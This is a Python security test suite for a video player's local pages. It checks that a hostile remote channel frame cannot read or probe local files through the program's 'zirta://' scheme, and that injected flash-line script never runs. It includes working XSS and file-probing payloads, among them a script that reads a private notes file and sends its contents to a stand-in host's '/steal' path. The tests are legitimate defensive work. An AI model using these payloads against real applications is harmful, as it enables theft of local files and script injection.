# SPDX-License-Identifier: GPL-3.0-or-later
"""The program's local pages are shut to the web: a channel's frame cannot
read, load or probe a file of the working directory through the program's
own scheme, and script a channel put on its flash line never runs with the
local page's rights. Each attack is what a hostile channel page would do;
the witness is the fixture site's request log, through which anything the
page got hold of would have to leave."""
import json
import os
import time
import urllib.parse

from fixture import site_module
from layout import title_link_box
from test_playback import FILES, VideoTest, title_row
from virtual_desktop import DesktopError, wait_for

SECRET = "SECRET-NOTES-7f3a"
HOST = "tv.example"
# Long enough for a handler an inline script set to have run, after the
# page's own later requests have been seen.
GRACE_SECONDS = 2.0


def flash_line_with(page, markup):
    """The channel page with markup put at the end of its flash line."""
    lines = page.split(b"\r\n")
    at = next(i for i, line in enumerate(lines) if b'"application/x-shockwave-flash"' in line)
    lines[at] = lines[at] + markup.encode()
    return b"\r\n".join(lines)


def serve_channel_with_frame(site, frame_url):
    """The site's first WebM channel, a small frame of frame_url put on its
    flash line; returns its row and title."""
    row = title_row("webm")
    title, link, _ = site.channels(0)[row]
    site.override(url=link, body=flash_line_with(
        site_module().channel_page(HOST, row),
        '<iframe src="%s" style="position:absolute;width:1px;height:1px"></iframe>' % frame_url))
    return row, title


def frame_script(target, missing):
    """A remote frame trying every way there is to read, load or probe a
    local file, and one beside it that does not exist; it reports each
    outcome to its own site."""
    return """<!DOCTYPE html><body></body><script>
var targets = {file: %s, missing: %s};
function report(kind, which, value) {
  new Image().src = '/report?' + kind + '.' + which + '=' + encodeURIComponent(String(value).slice(0, 200));
}
Object.keys(targets).forEach(function (which) {
  var target = targets[which];
  try {
    var x = new XMLHttpRequest();
    x.open('GET', target, false);
    x.send();
    report('xhr', which, x.status + ':' + x.responseText);
  } catch (e) { report('xhr', which, 'refused'); }
  fetch(target).then(function (r) { return r.text(); })
    .then(function (t) { report('fetch', which, t); }, function () { report('fetch', which, 'refused'); });
  var img = new Image();
  img.onload = function () { report('img', which, 'loaded'); };
  img.onerror = function () { report('img', which, 'failed'); };
  img.src = target;
  var s = document.createElement('script');
  s.onload = function () { report('script', which, 'loaded'); };
  s.onerror = function () { report('script', which, 'failed'); };
  s.src = target;
  document.head.appendChild(s);
  var l = document.createElement('link');
  l.rel = 'stylesheet';
  l.onload = function () { report('link', which, 'loaded'); };
  l.onerror = function () { report('link', which, 'failed'); };
  l.href = target;
  document.head.appendChild(l);
  var f = document.createElement('iframe');
  f.onload = function () {
    var text;
    try { text = f.contentDocument.body.textContent; } catch (e) { text = 'closed'; }
    report('iframe', which, text);
  };
  f.src = target;
  document.body.appendChild(f);
});
</script>""" % (json.dumps(target), json.dumps(missing))


class LocalPagesShutTest(VideoTest):
    def start_with_secret(self):
        """The program, with a private file in its working directory."""
        app, window = self.start_with_player_script()
        os.makedirs(os.path.join(self.program_dir, "private"))
        with open(os.path.join(self.program_dir, "private", "notes.txt"), "w") as f:
            f.write(SECRET)
        return app, window

    def reports(self):
        found = {}
        for entry in self.site.log():
            url = urllib.parse.urlsplit(entry["url"])
            if url.path == "/report":
                for key, value in urllib.parse.parse_qsl(url.query, keep_blank_values=True):
                    found[key] = value
        return found

    def assert_nothing_left(self):
        for entry in self.site.log():
            self.assertNotIn(SECRET, urllib.parse.unquote(entry["url"]), entry["url"])

    def test_a_remote_frame_cannot_read_load_or_probe_local_files(self):
        app, window = self.start_with_secret()
        work = self.program_dir
        kinds = ("xhr", "fetch", "img", "script", "link", "iframe")
        cases = [("notes", "/private/notes.txt"), ("player page", "/TV.htm")]
        for name, path in cases:
            with self.subTest(name):
                self.site.reset()
                target = "zirta://" + urllib.parse.quote(work + path)
                missing = "zirta://" + urllib.parse.quote(work + path + ".missing")
                frame_url = "http://%s/evil/frame-%d.htm" % (HOST, len(name))
                self.site.override(url=frame_url, body=frame_script(target, missing).encode(),
                                   content_type="text/html")
                row, _ = serve_channel_with_frame(self.site, frame_url)
                x, y, _, h = title_link_box(row)
                self.click_client(window, x + 5, y + h // 2)
                # A frame's load event may never come for a refused load.
                wanted = ["%s.%s" % (k, w) for k in kinds if k != "iframe" for w in ("file", "missing")]
                try:
                    wait_for(lambda: all(k in self.reports() for k in wanted), timeout=30,
                             what="the frame's reports")
                except DesktopError:
                    self.fail("the frame reported only %r" % self.reports())
                time.sleep(GRACE_SECONDS)
                got = self.reports()
                for kind in kinds:
                    # Nothing comes back, and a file that is there looks
                    # exactly like one that is not.
                    self.assertEqual(got.get(kind + ".file"), got.get(kind + ".missing"), (kind, got))
                    self.assertNotIn(SECRET, got.get(kind + ".file", ""))
                self.assertIn(got["xhr.file"], ("refused", "0:"))
                self.assertEqual(got["fetch.file"], "refused")
                self.assert_nothing_left()
        self.close_and_expect_zero(app, window)

    def test_script_on_the_flash_line_never_runs(self):
        app, window = self.start_with_secret()
        attack = (
            "<script>var x=new XMLHttpRequest();x.open('GET','private/notes.txt',false);x.send();"
            "new Image().src='http://%s/steal?'+encodeURIComponent(x.responseText)</script>"
            "<img src=\"http://%s/none.png\" style=\"position:absolute;width:1px;height:1px\" "
            "onerror=\"new Image().src='http://%s/steal2'\">"
            "<script src=\"http://%s/evil.js\"></script>"
            "<svg><script>new Image().src='http://%s/steal3'</script></svg>"
            % ((HOST,) * 5))
        row = title_row("webm")
        title, link, _ = self.site.channels(0)[row]
        self.site.override(url=link, body=flash_line_with(site_module().channel_page(HOST, row), attack))
        x, y, _, h = title_link_box(row)
        self.click_client(window, x + 5, y + h // 2)
        window.wait_title(title)
        # The channel plays as ever: its embed is read as data.
        _, _, palette = next(f for f in FILES if f[0] == "webm")
        self.watch_colours(window, palette)
        wait_for(lambda: any(e["url"].endswith("/none.png") and e["end"] for e in self.site.log()),
                 what="the picture whose error handler would have run")
        time.sleep(GRACE_SECONDS)
        paths = [urllib.parse.urlsplit(e["url"]).path for e in self.site.log()]
        for path in ("/steal", "/steal2", "/steal3", "/evil.js"):
            self.assertNotIn(path, paths)
        self.assert_nothing_left()
        self.close_and_expect_zero(app, window)
